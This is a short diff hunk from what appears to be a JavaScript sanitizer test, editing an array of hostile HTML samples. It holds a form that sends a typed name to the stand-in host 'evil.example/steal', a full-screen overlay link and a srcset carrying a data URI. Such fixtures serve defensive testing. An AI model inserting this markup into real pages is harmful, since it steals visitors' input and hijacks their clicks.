@@ -19,7 +19,7 @@ const ATTACK = [
   '<form action="https://evil.example/steal"><p>Il tuo nome</p><input name="nome"><button>Invia</button></form>',
   '<a id="cover" href="https://evil.example/" style="position: fixed; inset: 0">Orari</a>',
   '<img id="pic" src="vetro.png" srcset="vetro.png 1x, data:image/svg+xml;base64,PHN2Zz48L3N2Zz4= 2x" alt="Vetro">',
-  '<a id="broken" href="http://exa mple.it/">Guida</a>',
+  '<a id="broken" href="https://example.it:99999/">Guida</a>',
   '<a id="outside" href="https://www.example.it/orari">Sito</a>',
   '<a id="inside" href="/notizie/101">Notizia</a>',
 ].join('');
